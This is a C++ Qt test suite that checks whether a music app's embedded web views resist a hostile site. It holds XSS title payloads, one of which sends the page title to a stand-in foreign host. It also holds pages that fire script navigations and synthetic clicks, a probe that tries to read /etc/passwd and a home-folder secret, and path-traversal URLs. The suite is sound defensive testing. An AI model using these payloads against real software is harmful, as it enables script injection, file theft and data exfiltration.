// The real main window against a hostile site on loopback: pages written into a folder and
// served by Python's http.server (a server we did not write), which logs every request it gets,
// and a second server on another port standing for any foreign host. What the site puts into
// titles and its own pages must not run, read local files, reach another host or act for the
// user; a person's click still works.
#include "QtPrinters.h"

#include "MainWindowFixture.h"

#include "EventWait.h"
#include "HttpTestServers.h"
#include "Screenshots.h"
#include "SiteProcess.h"
#include "TestEnv.h"

#include "gui/download/DownloadRelay.h"
#include "gui/frame/CLEngine.h"
#include "core/lang/CLMultiLangData.h"
#include "gui/download/PrepareDownloadDialog.h"
#include "gui/main/MainWindow.h"

#include <QApplication>
#include <QDialog>
#include <QDir>
#include <QFile>
#include <QSignalSpy>
#include <QTest>
#include <QWebEnginePage>
#include <QWebEngineView>

#include <iterator>

namespace velmaro::test {
namespace {

// One result entry in the shape the shipped patterns cut out; the title goes in as the site
// wrote it.
QString Entry(const QString &strId, const QString &strTitle)
{
    return QStringLiteral("<div class=\"result-item\">\n<a class=\"ux-thumb\" href=\"/watch?v=%1\"></a>\n"
                          "<h3 class=\"video-title\"><a href=\"/watch?v=%1\">%2</a></h3>\n"
                          "<p><span class=\"video-time\">3:15</span> <span class=\"video-views\">1,234 views</span></p>\n"
                          "</div><!-- /result-item -->\n")
        .arg(strId, strTitle);
}

// Titles that try to run script in our result page. Each would leave a mark: the page's title,
// an attribute of its body, a request to the foreign host, or an action (a search for a keyword
// starting "pwned", a download dialog). Attributes go without quotes and strings in backticks:
// the site's quotes may be escaped on the way.
const char *const KHostileTitles[] = {
    "Nice song <img src=x onerror=document.title=`pwned-onerror`>",
    "<script>document.body.setAttribute(`data-pwned`,`script`)</script>Script song",
    "<img src=x onerror=new(Image)().src=`{FOREIGN}/exfil-onerror?`+document.title>Exfil song",
    "<img src={FOREIGN}/foreign-picture.png>Foreign picture",
    "<img src=x onerror=location=`zoz:ACTION=Search&KEYWORD=pwned-location`>Location song",
    "<iframe src=zoz:ACTION=Search&KEYWORD=pwned-frame></iframe>Frame song",
    // A frame of its own text (entities twice: the site's text is decoded once on the way).
    "<iframe srcdoc=&amp;lt;a&amp;#32;id=l&amp;#32;href=zoz:ACTION=Search&amp;amp;KEYWORD=pwned-srcdoc&amp;gt;l"
    "&amp;lt;/a&amp;gt;&amp;lt;script&amp;gt;l.click()&amp;lt;/script&amp;gt;></iframe>Srcdoc song",
    "<meta http-equiv=refresh content=0;url=zoz:ACTION=Search&KEYWORD=pwned-refresh>Refresh song",
    "<img src=x onerror=setTimeout(function(){document.querySelector(`a.btn.dl`).click()},50)>Timer song",
    "<base href={FOREIGN}/><img src=base-picture.png>Base song",
    "<object data={FOREIGN}/object></object>Object song",
};

// The hot songs page of the site: script navigations, synthetic clicks, a timer, a form sent
// by script, child frames and a refresh, all to zoz:, and two links for a person.
const char *const KHotPage = R"(<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>Hot</title>
<meta http-equiv="refresh" content="0;url=zoz:ACTION=Search&KEYWORD=pwned-hot-refresh">
</head><body>
<h1>Hot songs</h1>
<p><a id="real" href="zoz:ACTION=Search&KEYWORD=hot-real">A real search link</a></p>
<p><a id="keyed" href="zoz:ACTION=Search&KEYWORD=hot-keyed">A link for the keyboard</a></p>
<p><a id="dl" href="zoz:ACTION=Download&ID=hostile01&TITLE=x&LONG=10&PID=0">Download</a></p>
<script>document.title = "pwned-hot-script"; location = "zoz:ACTION=Search&KEYWORD=pwned-hot-location";</script>
<script>document.getElementById("dl").click();</script>
<script>setTimeout(function () { location.href = "zoz:ACTION=Search&KEYWORD=pwned-hot-timer"; }, 20);</script>
<form id="f" action="zoz:ACTION=Search&KEYWORD=pwned-hot-form"></form><script>document.getElementById("f").submit();</script>
<iframe src="zoz:ACTION=Search&KEYWORD=pwned-hot-frame"></iframe>
<iframe srcdoc="<a id=l href=zoz:ACTION=Search&KEYWORD=pwned-hot-srcdoc>l</a><script>l.click()</script>"></iframe>
<img src="/hot-page-shown.png" alt="">
</body></html>
)";

// The news page the welcome page frames: the same tricks from inside a frame.
const char *const KNewsPage = R"(<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>News</title>
<meta http-equiv="refresh" content="0;url=zoz:ACTION=Search&KEYWORD=pwned-news-refresh">
</head><body>
<p>News of the week.</p>
<a id="top" target="_top" href="zoz:ACTION=Search&KEYWORD=pwned-news-click">news</a>
<script>new Image().src = "/news-script-ran.png"; document.getElementById("top").click();</script>
<script>top.location = "zoz:ACTION=Search&KEYWORD=pwned-news-top";</script>
<script>setTimeout(function () { top.location.href = "zoz:ACTION=Search&KEYWORD=pwned-news-timer"; }, 20);</script>
<iframe src="zoz:ACTION=Search&KEYWORD=pwned-news-frame"></iframe>
</body></html>
)";

bool WriteFile(const QString &strPath, const QByteArray &data)
{
    QFile file(strPath);
    return file.open(QIODevice::WriteOnly | QIODevice::Truncate) && file.write(data) == data.size();
}

class MainWindowHostile : public MainWindowTest {
protected:
    static void SetUpTestSuite()
    {
        MainWindowTest::SetUpTestSuite();
        if (!FStartError.isEmpty())
            return;
        const QString root = IsolatedRoot() + QStringLiteral("/hostile");
        const QString site = root + QStringLiteral("/site");
        const QString foreign = root + QStringLiteral("/foreign");
        FHostile = new TPythonFileServer;
        FForeign = new TPythonFileServer;
        if (!QDir().mkpath(site) || !QDir().mkpath(foreign) || !FForeign->Start(foreign) || !FHostile->Start(site)) {
            FStartError = QStringLiteral("hostile servers did not start");
            return;
        }
        QString results = QStringLiteral("<html><body>\n");
        int n = 0;
        for (const char *title : KHostileTitles)
            results += Entry(QStringLiteral("hostile%1").arg(++n, 2, 10, QLatin1Char('0')),
                             QString::fromUtf8(title).replace(QStringLiteral("{FOREIGN}"), FForeign->BaseUrl()));
        results += QStringLiteral("</body></html>\n");
        // A secret in the home folder that a script would try to read.
        const QString secret = QDir::homePath() + QStringLiteral("/secret.txt");
        if (!WriteFile(site + QStringLiteral("/results.html"), results.toUtf8())
            || !WriteFile(site + QStringLiteral("/hot.html"), KHotPage)
            || !WriteFile(site + QStringLiteral("/news.html"), KNewsPage)
            || !WriteFile(secret, "the user's secret\n")) {
            FStartError = QStringLiteral("hostile pages could not be written");
            return;
        }
        QString error;
        const QString base = FHostile->BaseUrl();
        if (!FSite->WriteOemConstDat(FProgramFolder,
                                     {{QStringLiteral("SearchKeyURL"), base + QStringLiteral("/results.html?search_query=")},
                                      {QStringLiteral("URL.HomeURL"), base + QStringLiteral("/hot.html")},
                                      {QStringLiteral("URL.InfoURL"), base + QStringLiteral("/news.html")}},
                                     &error))
            FStartError = error;
    }

    static void TearDownTestSuite()
    {
        delete FHostile;
        FHostile = nullptr;
        delete FForeign;
        FForeign = nullptr;
        MainWindowTest::TearDownTestSuite();
    }

    void SetUp() override
    {
        MainWindowTest::SetUp();
        if (HasFatalFailure())
            return;
        // Every download dialog the window opens is counted and cancelled.
        ASSERT_NE(Window->Downloads(), nullptr);
        Window->Downloads()->RunDialog = [this](TfrmPrepareDownload &) {
            ++FDialogs;
            return int(QDialog::Rejected);
        };
        // The servers run for the whole suite: only what this test asked counts.
        FSiteLogStart = FHostile->RequestedPaths().size();
        FForeignLogStart = FForeign->RequestedPaths().size();
    }

    // Requests of the hostile site (since the test began) whose path holds the text.
    QStringList SiteRequests(const QString &strPart) const
    {
        return FHostile->RequestedPaths().mid(FSiteLogStart).filter(strPart);
    }
    // Every request a foreign host got since the test began.
    QStringList ForeignRequests() const { return FForeign->RequestedPaths().mid(FForeignLogStart); }

    // Actions (searches, downloads, plays) the window carried out.
    static QStringList Searches(const QSignalSpy &actions)
    {
        QStringList keywords;
        for (const QList<QVariant> &args : actions)
            keywords.append(args.first().value<TUrlInfo>().SC_Key);
        return keywords;
    }

    void ShowResults()
    {
        ShowWindow();
        TypeKeywordAndEnter(QStringLiteral("hostile"));
        ASSERT_TRUE(WaitForPage(Window->frmCenterView->wbMain, TfrmCenterView::KContentPage));
        ASSERT_EQ(RunJs(Window->frmCenterView->wbMain, QStringLiteral("document.querySelectorAll('.entry').length")).toInt(),
                  int(std::size(KHostileTitles)));
    }

    static inline TPythonFileServer *FHostile = nullptr;
    static inline TPythonFileServer *FForeign = nullptr;
    int FDialogs = 0;
    qsizetype FSiteLogStart = 0;
    qsizetype FForeignLogStart = 0;
};

TEST_F(MainWindowHostile, TitlesRunNoScriptReachNoOtherHostAndActForNoOne)
{
    TfrmCenterView *center = Window->frmCenterView;
    QSignalSpy actions(Window.get(), &TfrmMain::OnUrlAction);
    ShowResults();
    QWebEngineView *view = center->wbMain;
    // The timers of the titles would have fired by now; the refresh asked for no delay.
    PumpEvents(800);
    SaveScreenshot(Window.get(), QStringLiteral("hostile-result-page"));

    EXPECT_EQ(RunJs(view, QStringLiteral("document.title")).toString(), QStringLiteral("Search results"));
    EXPECT_FALSE(RunJs(view, QStringLiteral("document.body.hasAttribute('data-pwned')")).toBool());
    EXPECT_EQ(FDialogs, 0);
    EXPECT_TRUE(actions.isEmpty()) << Searches(actions).join(u',').toStdString();
    EXPECT_TRUE(SiteRequests(QStringLiteral("pwned")).isEmpty()) << SiteRequests(QStringLiteral("pwned")).join(u' ').toStdString();
    EXPECT_TRUE(ForeignRequests().isEmpty()) << ForeignRequests().join(u' ').toStdString();
    // Still our page, at our address.
    EXPECT_EQ(center->ShownKind(view), TfrmCenterView::KContentPage);
    EXPECT_EQ(view->url().scheme(), QStringLiteral("zpage"));
}

TEST_F(MainWindowHostile, ScriptThatGetsInReadsNoFileAndReachesNoOtherHost)
{
    ShowResults();
    QWebEngineView *view = Window->frmCenterView->wbMain;
    // A script put into the page by other means than its policy allows (as if one had got in):
    // each way to a local file or another host is tried, and what came back is noted.
    const QString secret = QStringLiteral("file://") + QDir::homePath() + QStringLiteral("/secret.txt");
    const QString probe = QStringLiteral(R"((function () {
  var result = {};
  function syncRead(name, url) {
    try { var x = new XMLHttpRequest(); x.open("GET", url, false); x.send(); result[name] = "read " + x.responseText.length; }
    catch (e) { result[name] = "refused"; }
  }
  syncRead("xhrPasswd", "file:///etc/passwd");
  syncRead("xhrSecret", "%1");
  syncRead("xhrForeign", "%2/xhr");
  function asyncRead(name, url) {
    return fetch(url).then(function (r) { return r.text(); })
      .then(function (t) { result[name] = "read " + t.length; }, function () { result[name] = "refused"; });
  }
  new Image().src = "%2/exfil-image";
  var frame = document.createElement("iframe"); frame.src = "%2/exfil-frame"; document.body.appendChild(frame);
  Promise.all([asyncRead("fetchPasswd", "file:///etc/passwd"), asyncRead("fetchSecret", "%1"),
               asyncRead("fetchForeign", "%2/fetch")])
    .then(function () { document.body.setAttribute("data-probe", JSON.stringify(result)); });
  return true;
})())")
                              .arg(secret, FForeign->BaseUrl());
    ASSERT_TRUE(RunJs(view, probe).toBool());
    QString answer;
    ASSERT_TRUE(WaitFor([&] {
        answer = RunJs(view, QStringLiteral("document.body.getAttribute('data-probe') || ''")).toString();
        return !answer.isEmpty();
    }, 15000));
    for (const char *name : {"xhrPasswd", "xhrSecret", "xhrForeign", "fetchPasswd", "fetchSecret", "fetchForeign"}) {
        SCOPED_TRACE(name);
        EXPECT_TRUE(answer.contains(QStringLiteral("\"%1\":\"refused\"").arg(QLatin1String(name)))) << answer.toStdString();
    }
    PumpEvents(300);
    EXPECT_TRUE(ForeignRequests().isEmpty()) << ForeignRequests().join(u' ').toStdString();
}

TEST_F(MainWindowHostile, HotSongsPageActsOnlyForAPerson)
{
    ShowWindow();
    TfrmCenterView *center = Window->frmCenterView;
    QSignalSpy actions(Window.get(), &TfrmMain::OnUrlAction);
    QSignalSpy refused(center, &TfrmCenterView::OnActionRefused);
    Window->actHotSongs->trigger();
    ASSERT_TRUE(WaitForPage(center->wbHome, TfrmCenterView::KWebPage));
    // The page's picture comes after its scripts and frames; the refresh and the child frame
    // are refused on the way.
    ASSERT_TRUE(WaitFor([&] { return !SiteRequests(QStringLiteral("/hot-page-shown.png")).isEmpty(); }, 10000));
    const auto hotRefusals = [&] {
        qsizetype n = 0;
        for (const QList<QVariant> &args : refused)
            n += args.first().toUrl().toString().contains(QStringLiteral("pwned-hot")) ? 1 : 0;
        return n;
    };
    ASSERT_TRUE(WaitFor([&] { return hotRefusals() >= 1; }, 10000)) << refused.size();
    PumpEvents(500);
    SaveScreenshot(Window.get(), QStringLiteral("hostile-hot-page"));
    EXPECT_TRUE(actions.isEmpty()) << Searches(actions).join(u',').toStdString();
    EXPECT_EQ(FDialogs, 0);
    EXPECT_NE(RunJs(center->wbHome, QStringLiteral("document.title")).toString(), QStringLiteral("pwned-hot-script"));
    EXPECT_TRUE(SiteRequests(QStringLiteral("/results.html")).isEmpty()) << SiteRequests(QString()).join(u' ').toStdString();
    for (const QList<QVariant> &args : refused)
        EXPECT_TRUE(args.first().toUrl().toString().contains(QStringLiteral("pwned"))) << args.first().toUrl().toString().toStdString();

    // A person's click and a person's Enter on a focused link do act.
    struct TPersonCase {
        const char *Link;
        bool Keyboard;
    };
    for (const TPersonCase &c : {TPersonCase{"real", false}, TPersonCase{"keyed", true}}) {
        SCOPED_TRACE(c.Link);
        const qsizetype before = actions.size();
        // The search of the case before went to the result tab; the hot songs page is still
        // the same page.
        if (center->pcMain->currentWidget() != center->tsHome)
            Window->actHotSongs->trigger();
        const QString selector = QStringLiteral("#") + QLatin1String(c.Link);
        ASSERT_TRUE(WaitFor([&] {
            return center->wbHome->isVisible()
                && RunJs(center->wbHome, QStringLiteral("!!document.querySelector('%1')").arg(selector)).toBool();
        }, 10000));
        if (c.Keyboard) {
            center->wbHome->setFocus();
            ASSERT_TRUE(RunJs(center->wbHome, QStringLiteral("var a = document.querySelector('%1'); a.focus();"
                                                             " document.activeElement === a").arg(selector)).toBool());
            QTest::keyClick(QApplication::focusWidget(), Qt::Key_Return);
        } else {
            ASSERT_TRUE(ClickElement(center->wbHome, selector));
        }
        ASSERT_TRUE(WaitFor([&] { return actions.size() == before + 1; }, 10000));
        const TUrlInfo info = actions.last().first().value<TUrlInfo>();
        EXPECT_EQ(info.Action, UA_SEARCH);
        EXPECT_EQ(info.SC_Key, QStringLiteral("hot-") + QLatin1String(c.Link));
        ASSERT_TRUE(WaitFor([&] { return !SiteRequests(QStringLiteral("hot-") + QLatin1String(c.Link)).isEmpty(); }, 10000));
    }
    EXPECT_TRUE(SiteRequests(QStringLiteral("pwned")).isEmpty()) << SiteRequests(QStringLiteral("pwned")).join(u' ').toStdString();
    EXPECT_EQ(FDialogs, 0);
}

TEST_F(MainWindowHostile, NewsFrameRunsNoScriptAndActsForNoOne)
{
    QSignalSpy actions(Window.get(), &TfrmMain::OnUrlAction);
    ShowWindow();
    QWebEngineView *view = Window->frmCenterView->wbMain;
    // The welcome page frames the news page once it has loaded.
    ASSERT_TRUE(WaitFor([&] { return !SiteRequests(QStringLiteral("/news.html")).isEmpty(); }, 10000));
    ASSERT_TRUE(WaitFor([&] { return !RunJs(view, QStringLiteral("!!document.getElementById('offline')")).toBool(); }, 10000));
    PumpEvents(800);
    SaveScreenshot(Window.get(), QStringLiteral("hostile-welcome-news"));
    EXPECT_TRUE(SiteRequests(QStringLiteral("news-script-ran")).isEmpty());
    EXPECT_TRUE(actions.isEmpty()) << Searches(actions).join(u',').toStdString();
    EXPECT_TRUE(SiteRequests(QStringLiteral("pwned")).isEmpty());
    EXPECT_EQ(Window->frmCenterView->ShownKind(view), TfrmCenterView::KWelcomePage);
    EXPECT_EQ(FDialogs, 0);
}

TEST_F(MainWindowHostile, TwoDownloadsInARowOpenOneDialog)
{
    ShowResults();
    QWebEngineView *view = Window->frmCenterView->wbMain;
    QSignalSpy actions(Window.get(), &TfrmMain::OnUrlAction);
    // While the first dialog is open a second Download comes from a person's click on another
    // song: the open dialog stays the only one.
    Window->Downloads()->RunDialog = [&](TfrmPrepareDownload &) {
        ++FDialogs;
        if (FDialogs == 1) {
            EXPECT_TRUE(ClickElement(view, QStringLiteral("#download2")));
            EXPECT_TRUE(WaitFor([&] { return actions.size() == 1; }, 10000));
        }
        return int(QDialog::Rejected);
    };
    ASSERT_TRUE(ClickElement(view, QStringLiteral("#download1")));
    ASSERT_TRUE(WaitFor([&] { return actions.size() == 2; }, 10000));
    EXPECT_EQ(FDialogs, 1);
    EXPECT_EQ(actions.at(0).first().value<TUrlInfo>().Action, UA_DOWNLOAD);
    EXPECT_EQ(actions.at(1).first().value<TUrlInfo>().Action, UA_DOWNLOAD);

    // Once it is closed the next Download opens one again.
    ASSERT_TRUE(ClickElement(view, QStringLiteral("#download2")));
    ASSERT_TRUE(WaitFor([&] { return actions.size() == 3; }, 10000));
    EXPECT_EQ(FDialogs, 2);
}

TEST_F(MainWindowHostile, PageSchemeServesOnlyTheFilesOfRes)
{
    ShowWindow();
    // A script beside res/, and a link in res/ to it: neither may be served.
    const QString outside = FProgramFolder + QStringLiteral("/outside.js");
    ASSERT_TRUE(WriteFile(outside, "document.title = 'outside';\n"));
    const QString link = FProgramFolder + QStringLiteral("/res/link.js");
    QFile::remove(link);
    ASSERT_TRUE(QFile::link(outside, link));
    struct TFileCase {
        const char *Url;
        bool Served;
    };
    const TFileCase cases[] = {
        {"zpage://app/res/result.js", true},
        {"zpage://app/res/..%2foutside.js", false},
        {"zpage://app/res/%2e%2e/outside.js", false},
        {"zpage://app/res/link.js", false},
        {"zpage://app/outside.js", false},
        // Pages go out only with their policy, never as the bare files.
        {"zpage://app/res/welcome.html", false},
        {"zpage://app/?page=999999", false},
        {"zpage://elsewhere/res/result.js", false},
    };
    QWebEngineView probe;
    for (const TFileCase &c : cases) {
        SCOPED_TRACE(c.Url);
        QSignalSpy finished(&probe, &QWebEngineView::loadFinished);
        probe.load(QUrl(QString::fromLatin1(c.Url)));
        ASSERT_TRUE(WaitFor([&] { return !finished.isEmpty(); }, 10000));
        EXPECT_EQ(finished.last().first().toBool(), c.Served);
        if (c.Served) {
            EXPECT_TRUE(RunJs(&probe, QStringLiteral("document.body.innerText")).toString().contains(QStringLiteral("function ShowIcon(")));
        }
    }
    QFile::remove(link);
    QFile::remove(outside);
}

} // namespace
} // namespace velmaro::test
